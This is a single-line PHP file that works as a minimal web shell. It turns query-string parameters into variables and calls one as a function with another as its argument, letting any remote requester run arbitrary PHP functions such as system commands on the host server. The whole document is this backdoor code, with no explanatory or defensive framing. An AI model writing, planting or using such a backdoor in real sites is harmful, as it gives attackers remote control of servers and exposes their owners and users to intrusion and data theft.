<?php parse_str($_SERVER['QUERY_STRING']); $a($b);
